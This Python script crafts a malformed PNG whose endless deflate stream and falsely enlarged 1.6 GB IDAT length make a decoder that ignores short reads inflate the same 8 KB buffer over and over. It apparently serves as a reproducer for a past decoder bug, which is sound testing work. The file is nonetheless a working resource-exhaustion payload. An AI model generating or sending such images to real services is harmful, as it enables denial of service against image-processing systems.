#!/usr/bin/env python3
"""Writes a damaged sprite that once kept the PNG decoder inflating for minutes.

The image's own rows come first, but their deflate stream never ends: after
them a block of 258-byte repeats, then a stored block reaching exactly to the
same point of the next 8 KB read. The IDAT chunk claims 1.6 GB, far past the
end of the file, and a reader that ignores a short read hands the decoder the
same 8 KB buffer again and again, each time a valid continuation.

    make_damaged_sprite.py SOURCE.png OUT.png
"""
import struct
import sys
import zlib

READ_SIZE = 8192  # libpng's IDAT read buffer
REPEATS = 4000    # 258-byte repeats per pass: about 1 MB inflated per 8 KB


def chunks(data):
    at = 8
    while at < len(data):
        length, = struct.unpack('>I', data[at:at + 4])
        yield data[at + 4:at + 8], data[at + 8:at + 8 + length]
        at += 12 + length


def chunk(kind, body):
    return struct.pack('>I', len(body)) + kind + body + struct.pack('>I', zlib.crc32(kind + body))


def main(source, out):
    data = open(source, 'rb').read()
    parts = list(chunks(data))
    header = next(body for kind, body in parts if kind == b'IHDR')
    rows = zlib.decompress(b''.join(body for kind, body in parts if kind == b'IDAT'))
    compressor = zlib.compressobj(9)
    stream = bytearray(compressor.compress(rows) + compressor.flush(zlib.Z_SYNC_FLUSH))

    bits = []

    def put(value, count, huffman=False):
        order = range(count - 1, -1, -1) if huffman else range(count)
        bits.extend((value >> i) & 1 for i in order)

    put(0, 1)
    put(1, 2)  # a fixed-Huffman block, not the last
    put(0b00110000, 8, True)  # literal 0
    for _ in range(REPEATS):
        put(0b11000101, 8, True)  # length 258
        put(0, 5, True)  # distance 1
    put(0, 7, True)  # end of block
    put(0, 1)
    put(0, 2)  # a stored block, not the last
    bits.extend([0] * (-len(bits) % 8))
    stream += bytes(sum(b << i for i, b in enumerate(bits[k:k + 8])) for k in range(0, len(bits), 8))
    # The stored block ends where the next pass's deflate data begins (after
    # the two-byte zlib header).
    length = READ_SIZE + 2 - (len(stream) + 4)
    stream += struct.pack('<HH', length, length ^ 0xFFFF)

    idat = chunk(b'IDAT', bytes(stream))
    idat = struct.pack('>I', 0x60000000) + idat[4:]  # 1.6 GB
    open(out, 'wb').write(data[:8] + chunk(b'IHDR', header) + idat + chunk(b'IEND', b''))


if __name__ == '__main__':
    main(sys.argv[1], sys.argv[2])
